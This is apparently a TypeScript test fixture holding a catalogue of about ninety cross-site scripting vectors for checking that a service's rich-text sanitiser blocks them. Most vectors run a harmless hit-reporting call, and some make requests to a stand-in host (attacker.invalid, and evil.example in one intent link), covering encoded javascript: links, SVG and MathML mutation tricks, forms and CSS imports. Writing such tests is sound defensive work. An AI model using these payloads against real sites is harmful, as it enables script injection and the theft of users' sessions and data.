/**
 * Script-injection vectors for the service's rich texts (articles, token
 * introductions). In each, `$X` stands for code that reports that it ran
 * (`top.__hit(n)`), and `$U` for an address on a host that the page must
 * never ask for. A vector that runs, loads or navigates is a failure.
 */
export interface MarkupVector {
  /**
   * Taken unchanged from the first entry of a `RAW` tuple. No placeholder is filled in here, so a
   * name has to read as plain text.
   */
  name: string;
  /**
   * The finished markup, with its placeholders already replaced by the entry's own number. Entry 0
   * holds `<script>top.__hit('0')</script>`, so a reported hit leads back to the entry that ran.
   * The string may be malformed on purpose and has to reach the page as it stands.
   */
  html: string;
  /** The vector by its nature swallows whatever follows it. */
  absorbsFollowing?: boolean;
}

/**
 * An entry's position is its number, so inserting one in the middle renumbers all that follow.
 * Besides `$X` and `$U` there is `$N`, the bare number, for entries that spell out the call
 * themselves. `$X` expands to text with single quotes, so it cannot sit inside a single-quoted
 * attribute. Odd quoting, unclosed tags and stray end tags are the point of an entry; tidying them
 * changes what the parser sees. Some entries have no placeholder: 'svg use of data document'
 * reports a fixed 1 whatever its position. The explicit tuple type keeps `html` a string when it
 * is destructured below.
 */
const RAW: [string, string, boolean?][] = [
  // Script elements.
  ['script element', '<script>$X</script>'],
  ['script with src', '<script src="$U/script.js"></script>'],
  ['upper-case script', '<SCRIPT>$X</SCRIPT>'],
  ['split script tag', '<scr<script>ipt>$X</scr</script>ipt>'],
  ['module script', '<script type="module">$X</script>'],
  ['attribute break-out into script', '<p title=""><script>$X</script>">quoted</p>'],
  ['script inside svg', '<svg><script>$X</script></svg>'],
  ['script with xlink source in svg', '<svg><script xlink:href="$U/svg.js"></script></svg>'],
  // Event handlers on common elements.
  ['img onerror', '<img src="x" onerror="$X">'],
  ['img onerror unquoted', '<img src=x onerror=$X>'],
  ['img with slashes', '<img/src="x"/onerror="$X">'],
  ['upper-case handler', '<IMG SRC="x" ONERROR="$X">'],
  ['entity-encoded handler', '<img src="x" onerror="&#116;&#111;&#112;.__hit(&#39;$N&#39;)">'],
  [
    'img onload of a data picture',
    '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onload="$X">',
  ],
  ['body onload', '<body onload="$X"><p>in body</p></body>'],
  ['div onmouseover', '<div onmouseover="$X">hover me</div>'],
  ['p onclick', '<p onclick="$X">click me</p>'],
  ['span onpointerenter', '<span onpointerenter="$X">pointer</span>'],
  ['strong onclick', '<strong onclick="$X">strong</strong>'],
  ['h3 onanimationstart', '<h3 onanimationstart="$X">heading</h3>'],
  ['li onmouseenter', '<ul><li onmouseenter="$X">item</li></ul>'],
  ['td onmouseover', '<table><tr><td onmouseover="$X">cell</td></tr></table>'],
  ['a onfocus autofocus', '<a href="#" onfocus="$X" autofocus tabindex="1">focus</a>'],
  ['input onfocus autofocus', '<input onfocus="$X" autofocus>'],
  ['select onfocus autofocus', '<select onfocus="$X" autofocus><option>o</option></select>'],
  ['textarea onfocus autofocus', '<textarea onfocus="$X" autofocus>t</textarea>'],
  ['button onclick', '<button onclick="$X">press</button>'],
  ['details ontoggle', '<details open ontoggle="$X"><summary>s</summary>d</details>'],
  ['video source onerror', '<video><source src="x" onerror="$X"></video>'],
  ['audio onerror', '<audio src="x" onerror="$X"></audio>'],
  ['svg onload', '<svg onload="$X"></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin="$X" attributeName="x" dur="1s"/></svg>'],
  ['marquee onstart', '<marquee onstart="$X">m</marquee>'],
  ['iframe onload', '<iframe onload="$X"></iframe>'],
  ['style onload', '<style onload="$X"></style>'],
  ['object onerror', '<object data="x" onerror="$X"></object>'],
  ['body onpageshow', '<body onpageshow="$X"></body>'],
  ['fetch from a handler', '<img src="x" onerror="fetch(\'$U/fetch\')">'],
  // javascript:, data: and intent: links and sources.
  ['javascript link', '<a href="javascript:$X">js link</a>'],
  ['mixed-case javascript link', '<a href="JaVaScRiPt:$X">js link</a>'],
  ['javascript link with leading blanks', '<a href="  javascript:$X">js link</a>'],
  ['javascript link with a tab inside', '<a href="java&#x09;script:$X">js link</a>'],
  ['javascript link with a line feed inside', '<a href="jav&#x0A;ascript:$X">js link</a>'],
  [
    'entity-encoded javascript link',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$X">js link</a>',
  ],
  ['javascript link with named colon', '<a href="javascript&colon;$X">js link</a>'],
  ['data html link', '<a href="data:text/html,<script>$X</script>">data link</a>'],
  [
    'data base64 link',
    '<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19oaXQoMSk8L3NjcmlwdD4=">data link</a>',
  ],
  [
    'intent link',
    '<a href="intent://evil.example/#Intent;scheme=https;package=com.evil;end">intent link</a>',
  ],
  ['vbscript link', '<a href="vbscript:msgbox(1)">vb link</a>'],
  [
    'area javascript link',
    '<map name="m"><area shape="rect" coords="0,0,10,10" href="javascript:$X"></map>',
  ],
  ['img javascript source', '<img src="javascript:$X">'],
  ['iframe javascript source', '<iframe src="javascript:$X"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>top.__hit(\'$N\')</script>"></iframe>'],
  ['iframe outside source', '<iframe src="$U/frame.html"></iframe>'],
  ['object outside data', '<object data="$U/object.swf"></object>'],
  ['object javascript data', '<object data="javascript:$X"></object>'],
  ['embed outside source', '<embed src="$U/embed.swf">'],
  ['embed javascript source', '<embed src="javascript:$X">'],
  ['meta refresh to javascript', '<meta http-equiv="refresh" content="0;url=javascript:$X">'],
  ['meta refresh elsewhere', '<meta http-equiv="refresh" content="0;url=$U/meta">'],
  ['base element', '<base href="$U/"><a href="relative">relative link</a>'],
  ['link stylesheet', '<link rel="stylesheet" href="$U/style.css">'],
  // Forms.
  [
    'form with outside action',
    '<form action="$U/form"><input name="q" value="x"><button>go</button></form>',
  ],
  [
    'form with javascript action',
    '<form action="javascript:$X"><input type="submit" value="go"></form>',
  ],
  ['button formaction', '<form><button formaction="javascript:$X">go</button></form>'],
  ['input image', '<input type="image" src="x" onerror="$X">'],
  ['isindex action', '<isindex action="javascript:$X" type="image" src="x" onerror="$X">'],
  // CSS.
  ['css expression', '<div style="width: expression($X)">expression</div>'],
  ['css outside background', '<div style="background:url(\'$U/background.png\')">background</div>'],
  ['style import', '<style>@import "$U/import.css";</style>'],
  ['style javascript url', '<style>p { background: url("javascript:$X") }</style>'],
  [
    'css behaviour binding',
    '<div style="behavior: url($U/behavior.htc); -moz-binding: url($U/binding.xml)">binding</div>',
  ],
  // SVG and MathML.
  [
    'svg xlink javascript link',
    '<svg><a xlink:href="javascript:$X"><text x="20" y="20">svg link</text></a></svg>',
  ],
  [
    'svg foreignObject iframe',
    '<svg><foreignObject><iframe src="javascript:$X"></iframe></foreignObject></svg>',
  ],
  [
    'svg use of data document',
    "<svg><use href=\"data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='top.__hit(1)'/&gt;&lt;/svg&gt;#x\"/></svg>",
  ],
  ['svg set handler', '<svg><set attributeName="onmouseover" to="$X"/></svg>'],
  [
    'svg animate href',
    '<svg><animate attributeName="href" values="javascript:$X"/><a><text x="5" y="5">animated</text></a></svg>',
  ],
  ['svg style image', '<svg><style><img src="x" onerror="$X"></style></svg>'],
  ['mathml href', '<math href="javascript:$X"><mi>math</mi></math>'],
  [
    'mathml mglyph style',
    '<math><mtext><table><mglyph><style><img src="x" onerror="$X"></style></mglyph></table></mtext></math>',
  ],
  // Any parser leaves the rest of the document inside the MathML element, so only the text before it can show.
  [
    'mathml form nesting',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror="$X">',
    true,
  ],
  // Mutation tricks.
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=$X>"></p></noscript>'],
  [
    'svg p style break',
    '<svg></p><style><a id="</style><img src=1 onerror=$X>"></a></style></svg>',
  ],
  ['template content', '<template><img src="x" onerror="$X"></template>'],
  ['textarea content', '<textarea><img src="x" onerror="$X"></textarea>'],
  ['title content', '<title><img src="x" onerror="$X"></title>'],
  ['xmp content', '<xmp><img src="x" onerror="$X"></xmp>'],
  ['comment break', '<!--<img src="--><img src=x onerror=$X//">'],
  [
    'select template style',
    '<select><template><style><img src="x" onerror="$X"></style></template></select>',
  ],
  ['backtick attribute', '<img src=`x` onerror=`$X`>'],
  ['null byte in scheme', '<a href="java\u0000script:$X">null link</a>'],
];

/**
 * Names under `.invalid` are reserved and never resolve in public DNS, so a request that slips
 * through reaches no real server, while its host still gives it away. The host is exported so that
 * a test can match requests against the same value that the vectors carry. The 'intent link' entry
 * names a different host directly, so a check on this constant alone does not cover it.
 */
export const ATTACKER_HOST = 'attacker.invalid';

/**
 * The index from `map` becomes the number in the hit call and the first path segment of the
 * outside address: entry 1, 'script with src', asks for `/1/script.js` on `ATTACKER_HOST`.
 * `replaceAll` matters because an entry may repeat a placeholder, as 'isindex action' does with
 * `$X` and 'css behaviour binding' with `$U`; `replace` would leave the second one inert. A `$` in
 * a replacement string can have a special meaning, so these replacements contain none.
 * `absorbsFollowing` is undefined wherever the tuple leaves it out, which reads as false.
 */
export const MARKUP_VECTORS: readonly MarkupVector[] = RAW.map(
  ([name, html, absorbsFollowing], index) => ({
    name,
    absorbsFollowing,
    html: html
      .replaceAll('$X', `top.__hit('${index}')`)
      .replaceAll('$N', String(index))
      .replaceAll('$U', `http://${ATTACKER_HOST}/${index}`),
  }),
);

/** The vector between two harmless paragraphs that must still show. */
export function wrapped(vector: MarkupVector, index: number): string {
  // `index` labels the two paragraphs only; the number inside `vector.html` was fixed earlier, so
  // pass the vector's own position to keep the two in step. The full stop after the number keeps
  // labels apart when several vectors share a page: "Safe text before 1." is not part of "Safe
  // text before 11." The second paragraph shows whether the vector, or its removal, took harmless
  // text along. For a vector with `absorbsFollowing` it ends up inside the vector's element, so
  // only the first paragraph can be expected to show.
  return `<p>Safe text before ${index}.</p>${vector.html}<p>Safe text after ${index}.</p>`;
}
